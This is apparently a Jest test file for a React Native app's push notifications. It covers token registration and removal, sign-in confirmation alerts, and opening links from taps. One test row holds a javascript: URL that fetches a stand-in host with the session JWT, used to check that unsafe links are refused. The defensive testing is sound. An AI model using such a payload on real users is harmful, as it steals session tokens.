/*
 * Drives push registration, the removal at sign-out and notification taps against a fake API and a
 * mocked notifications module, then checks the requests, alerts and opened links that come out.
 * `beforeEach` puts back a physical device, a project id, a granted permission and routes that
 * succeed, so a test arranges only what differs. Taps go in through `__tap`, while `flush` and
 * `waitForRequest` let promise chains get far enough to be checked.
 */
import Constants from 'expo-constants';
import * as Device from 'expo-device';
import * as Notifications from 'expo-notifications';
import { Linking } from 'react-native';

import { installFakeApi } from '@test/fakeApi';
import { pressAlertButton, shownAlerts } from '@test/alerts';

import { setToken } from './api';
import { registerPushNotifications, subscribeToNotificationLinks, unregisterPushNotifications } from './push';

// Jest hoists `jest.mock` above the imports, so the factory loads the fake with `require`; an
// imported name would not be set yet.
jest.mock('@/core/alert', () => require('@test/alerts').fakeAlertModule);
const alert = shownAlerts();

jest.mock('expo-device', () => ({ __esModule: true, isDevice: true, modelId: null, modelName: 'Pixel 8' }));
jest.mock('expo-constants', () => ({
  __esModule: true,
  default: { easConfig: { projectId: 'eas-project' }, expoConfig: { extra: {} } },
}));
const api = installFakeApi();
const notifications = Notifications as jest.Mocked<typeof Notifications> & { __tap: (response: unknown) => void };
const device = Device as { isDevice: boolean; modelId: string | null; modelName: string | null };
/**
 * Typed as writable so tests can swap the fields. The project id is looked up on each
 * registration, so a change takes effect without reloading the module.
 */
const constants = Constants as unknown as { easConfig: { projectId?: string } | null; expoConfig: { extra: object } };

// Set once, when the module loads: from then on every notification shows while the app is open.
const presentation = notifications.setNotificationHandler.mock.calls[0]?.[0];

const granted = { granted: true, status: 'granted' } as Notifications.NotificationPermissionsStatus;
const denied = { granted: false, status: 'denied' } as Notifications.NotificationPermissionsStatus;

/**
 * Carries what the tap handler reads: the identifier and the data. A subscription skips an
 * identifier it has already handled, so two taps meant to count separately need different ones.
 */
const tap = (identifier: string, data: Record<string, unknown>) => ({
  actionIdentifier: Notifications.DEFAULT_ACTION_IDENTIFIER,
  notification: { request: { identifier, content: { data } } },
});

/**
 * `setImmediate` fires after the queued promise callbacks have drained, so one flush carries a
 * chain of already resolved promises to its end.
 */
const flush = () => new Promise((resolve) => setImmediate(resolve));

/**
 * Registration awaits the permission, the channel and the token before it posts, so the request
 * shows up some turns later. The loop has no limit of its own: without a request it runs until
 * Jest's time-out. It needs real timers, since fake ones would hold back `setImmediate`.
 */
async function waitForRequest(method: string) {
  while (api.requests(method, '/auth/push-tokens').length === 0) await flush();
}

beforeEach(async () => {
  device.isDevice = true;
  constants.easConfig = { projectId: 'eas-project' };
  constants.expoConfig = { extra: {} };
  notifications.getPermissionsAsync.mockResolvedValue(granted);
  notifications.requestPermissionsAsync.mockResolvedValue(granted);
  notifications.getLastNotificationResponseAsync.mockResolvedValue(null);
  // A test that sets the same route again replaces this answer for itself.
  api.on('POST', '/auth/push-tokens', { ok: true });
  api.on('DELETE', '/auth/push-tokens', { ok: true });
  await setToken('jwt');
});
// The remembered token is process-wide; no test may hand one to the next.
afterEach(() => unregisterPushNotifications().catch(() => undefined));

it('shows every notification that arrives while the app is open: banner, list, sound and badge', async () => {
  await expect(presentation?.handleNotification({} as Notifications.Notification)).resolves.toEqual({
    shouldShowBanner: true,
    shouldShowList: true,
    shouldPlaySound: true,
    shouldSetBadge: true,
  });
});

describe('registerPushNotifications', () => {
  it('sets up the channel and registers the token with the device model', async () => {
    // The mocked token has the project id in its brackets, so the result also shows which id was
    // used.
    await expect(registerPushNotifications()).resolves.toBe('ExponentPushToken[eas-project]');

    expect(notifications.setNotificationChannelAsync).toHaveBeenCalledWith('messages', {
      name: 'Сообщения',
      importance: Notifications.AndroidImportance.HIGH,
      vibrationPattern: [0, 200, 120, 200],
      sound: 'default',
    });
    const [request] = api.requests('POST', '/auth/push-tokens');
    expect(request.headers.Authorization).toBe('Bearer jwt');
    // Compared as text, so the order of the keys counts too. `device_id` is 'Pixel 8' because
    // `modelId` is null and the code falls back to `modelName`.
    expect(request.body).toBe(
      JSON.stringify({ token: 'ExponentPushToken[eas-project]', platform: 'android', device_id: 'Pixel 8' }),
    );
  });

  it('asks for the permission once when it is not yet granted', async () => {
    // Only the first look is denied; the request that follows still answers `granted` from
    // `beforeEach`, so registration goes on to the POST.
    notifications.getPermissionsAsync.mockResolvedValue(denied);
    await registerPushNotifications();
    expect(notifications.requestPermissionsAsync).toHaveBeenCalledTimes(1);
    expect(api.requests('POST', '/auth/push-tokens')).toHaveLength(1);
  });

  it('falls back to the project id of the app configuration', async () => {
    // With `easConfig` null the optional chain gives undefined, and `??` moves on to
    // `extra.eas.projectId`.
    constants.easConfig = null;
    constants.expoConfig = { extra: { eas: { projectId: 'from-extra' } } };
    await expect(registerPushNotifications()).resolves.toBe('ExponentPushToken[from-extra]');
  });

  // The rows hold functions because `beforeEach` resets the mocks before each case; values set
  // while the table is built would be overwritten. In the last row `extra` is still empty, so
  // neither source has an id.
  it.each([
    ['an emulator', () => (device.isDevice = false)],
    [
      'a refused permission',
      () => {
        notifications.getPermissionsAsync.mockResolvedValue(denied);
        notifications.requestPermissionsAsync.mockResolvedValue(denied);
      },
    ],
    ['no project id', () => (constants.easConfig = null)],
  ])('registers nothing on %s', async (_case, arrange) => {
    arrange();
    await expect(registerPushNotifications()).resolves.toBeNull();
    expect(api.requests('POST', '/auth/push-tokens')).toHaveLength(0);
  });

  it('passes a failed registration on and remembers no token', async () => {
    // The token is stored only after the POST succeeds. A 500 skips that step, so the
    // unregistration below finds no token and returns before any DELETE.
    api.on('POST', '/auth/push-tokens', { status: 500, json: { message: 'down' } });
    await expect(registerPushNotifications()).rejects.toThrow('down');
    await unregisterPushNotifications();
    expect(api.requests('DELETE', '/auth/push-tokens')).toHaveLength(0);
  });
});

describe('unregisterPushNotifications', () => {

  // The first call takes the token and clears it, so the second returns early and the count stays
  // at one.
  it('removes the registered token once, however often it is called', async () => {
    await registerPushNotifications();
    await unregisterPushNotifications();
    await unregisterPushNotifications();
    const deletes = api.requests('DELETE', '/auth/push-tokens');
    expect(deletes).toHaveLength(1);
    expect(deletes[0].json).toEqual({ token: 'ExponentPushToken[eas-project]' });
  });

  it('waits for a registration still on its way and removes the token it registered', async () => {
    // `answer` becomes the request's resolver only when the route handler runs. Calling it before
    // the POST is out would hit the no-op and leave the registration hanging.
    let answer: (value: unknown) => void = () => undefined;
    api.on('POST', '/auth/push-tokens', () => new Promise((resolve) => (answer = resolve)));
    const registering = registerPushNotifications();
    await waitForRequest('POST');

    // Started but not awaited: it has to find the registration in flight. The answer then stores
    // the token before the wait ends, so the DELETE has one to send.
    const leaving = unregisterPushNotifications();
    answer({ ok: true });
    await Promise.all([registering, leaving]);

    expect(api.requests('DELETE', '/auth/push-tokens').map((request) => request.json)).toEqual([
      { token: 'ExponentPushToken[eas-project]' },
    ]);
  });

  type Pending = { answer: (value: unknown) => void };
  // Hands out an object rather than the resolver, because the resolver exists only once a request
  // arrives; a function returned now would stay the no-op.
  const neverAnswered = (method: 'POST' | 'DELETE'): Pending => {
    const pending: Pending = { answer: () => undefined };
    api.on(method, '/auth/push-tokens', () => new Promise((resolve) => (pending.answer = resolve)));
    return pending;
  };

  // Each row arranges its stall and says how many DELETE requests must have gone out by the 3 s
  // mark. Without a completed registration no token is known, hence 0 in the first row.
  it.each<[string, () => Promise<{ registration?: Pending; at2900?: () => void; removals: number }>]>([
    [
      'a registration that never answers',
      async () => {
        const registration = neverAnswered('POST');
        // The clean-up at the end of the test answers this with a 503; without the `catch` that
        // would be an unhandled rejection.
        void registerPushNotifications().catch(() => undefined);
        await waitForRequest('POST');
        return { registration, removals: 0 };
      },
    ],
    [
      'a removal that never answers',
      async () => {
        // Registers while the POST still answers, so there is a token to remove when the DELETE
        // stalls.
        await registerPushNotifications();
        neverAnswered('DELETE');
        return { removals: 1 };
      },
    ],
    [
      'a registration answering at 2.9 s, then a removal that never answers',
      async () => {
        // The shared limit in numbers: the answer at 2900 ms leaves 3000 - 2900 = 100 ms for the
        // removal. A fresh 3 s for each wait would end at 5900 ms instead.
        const registration = neverAnswered('POST');
        void registerPushNotifications().catch(() => undefined);
        await waitForRequest('POST');
        neverAnswered('DELETE');
        return { at2900: () => registration.answer({ ok: true }), removals: 1 };
      },
    ],
  ])('waits at most 3 s in all for %s', async (_case, arrange) => {
    const { registration, at2900, removals } = await arrange();
    // Switched on only after `arrange`, whose polling needs the real `setImmediate`. `Date.now()`
    // is faked as well, so the deadline and the timers follow one clock.
    jest.useFakeTimers();
    try {
      let done = false;
      const leaving = unregisterPushNotifications().then(() => (done = true));
      await jest.advanceTimersByTimeAsync(2900);
      at2900?.();
      // Runs the promise callbacks without moving the clock, so in the third row the DELETE goes
      // out at 2900 ms and the sign-out is seen still waiting.
      await jest.advanceTimersByTimeAsync(0);
      expect(done).toBe(false);
      await jest.advanceTimersByTimeAsync(100);
      await leaving;
      expect(done).toBe(true);
      expect(api.requests('DELETE', '/auth/push-tokens')).toHaveLength(removals);
    } finally {
      jest.useRealTimers();
      // Settles the registration left pending in the first row; otherwise the unregistration in
      // `afterEach` would wait out its own 3 s. A failure ends it without a token being stored.
      registration?.answer({ status: 503, json: { message: 'late' } });
    }
  });

  it('forgets the token even when the removal fails', async () => {
    await registerPushNotifications();
    // The 503 reaches the first caller, but the token is already cleared, so the second call
    // resolves without a request. The one DELETE counted is the failed one.
    api.on('DELETE', '/auth/push-tokens', { status: 503, json: { message: 'later' } });
    await expect(unregisterPushNotifications()).rejects.toThrow('later');
    await expect(unregisterPushNotifications()).resolves.toBeUndefined();
    expect(api.requests('DELETE', '/auth/push-tokens')).toHaveLength(1);
  });
});

describe('subscribeToNotificationLinks', () => {
  let openURL: jest.SpyInstance;

  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    api.on('POST', '/auth/push-login/:id/approve', { ok: true });
    api.on('POST', '/auth/push-login/:id/reject', { ok: true });
  });
  afterEach(() => {
    openURL.mockRestore();
  });

  it.each([
    ['Подтвердить', 'approve'],
    ['Отклонить', 'reject'],
  ])('asks to approve a sign-in elsewhere; "%s" sends %s', async (button, action) => {
    // The listener is attached before this returns, so the tap needs no flush first.
    const subscription = subscribeToNotificationLinks();
    // The slash in the id shows the encoding: 'req/7' must become `req%2F7` to stay one segment of
    // the path.
    notifications.__tap(tap('n1', { type: 'login_confirmation', request_id: 'req/7' }));

    expect(alert).toHaveBeenCalledWith('Вход мастера', 'Подтвердить вход в Mivalo на другом устройстве?', [
      expect.objectContaining({ text: 'Отклонить', style: 'cancel' }),
      expect.objectContaining({ text: 'Подтвердить' }),
    ]);
    pressAlertButton('Вход мастера', button);
    // The button starts its request without returning the promise, so the log is read a turn
    // later. Comparing the whole log also rules out a second request.
    await flush();
    expect(api.log.map((request) => `${request.method} ${request.url}`)).toEqual([
      `POST http://localhost:8787/api/dusmek/auth/push-login/req%2F7/${action}`,
    ]);
    subscription.remove();
  });

  it('treats a numeric request id as no confirmation and opens the link instead', () => {
    const subscription = subscribeToNotificationLinks();
    // A number fails the `typeof` check for strings, so the handler falls through to the `url`
    // branch despite the confirmation type.
    notifications.__tap(tap('n2', { type: 'login_confirmation', request_id: 7, url: 'mivalo://chat/3' }));
    expect(alert).not.toHaveBeenCalled();
    expect(openURL).toHaveBeenCalledWith('mivalo://chat/3');
    subscription.remove();
  });

  it.each([
    ['a link into the app', 'mivalo-specialist://chat/3', true],
    ['a web page', 'https://mivalo.test/news/1', true],
    ['script', 'javascript:fetch("//evil.test?"+sessionStorage.dusmek_jwt)', false],
    ['an Android intent', 'intent://chat/3#Intent;scheme=mivalo;end', false],
  ])('opens a tapped notification’s link only when it is safe: %s', (_, url, opens) => {
    const subscription = subscribeToNotificationLinks();
    notifications.__tap(tap('n4', { type: 'message', url }));
    // A refused link must show the alert and never reach `openURL`; an accepted one opens with no
    // alert.
    if (opens) {
      expect(openURL).toHaveBeenCalledWith(url);
      expect(alert).not.toHaveBeenCalled();
    } else {
      expect(openURL).not.toHaveBeenCalled();
      expect(alert).toHaveBeenCalledWith('Ошибка', 'Некорректная ссылка');
    }
    subscription.remove();
  });

  it('does nothing for a tap without a confirmation or a link', () => {
    const subscription = subscribeToNotificationLinks();
    notifications.__tap(tap('n3', { type: 'message' }));
    expect(alert).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
    subscription.remove();
  });

  it('handles the launching tap once per subscription, also when it arrives live too', async () => {
    // The same response comes back as the last one and as a live tap. Within a subscription the
    // identifier 'launch' is handled once, giving 1 call; the second subscription starts with an
    // empty set and opens it again, giving 2.
    const launching = tap('launch', { url: 'https://mivalo.test/promo' });
    notifications.getLastNotificationResponseAsync.mockResolvedValue(launching as never);

    const first = subscribeToNotificationLinks();
    await flush();
    notifications.__tap(launching);
    expect(openURL).toHaveBeenCalledTimes(1);
    first.remove();

    const second = subscribeToNotificationLinks();
    await flush();
    expect(openURL).toHaveBeenCalledTimes(2);
    second.remove();
  });

  it('stops handling taps once removed', () => {
    // The last response is still being fetched at this point; removal also makes the handler
    // ignore whatever arrives afterwards.
    subscribeToNotificationLinks().remove();
    notifications.__tap(tap('n4', { url: 'mivalo://chat/1' }));
    expect(openURL).not.toHaveBeenCalled();
  });
});
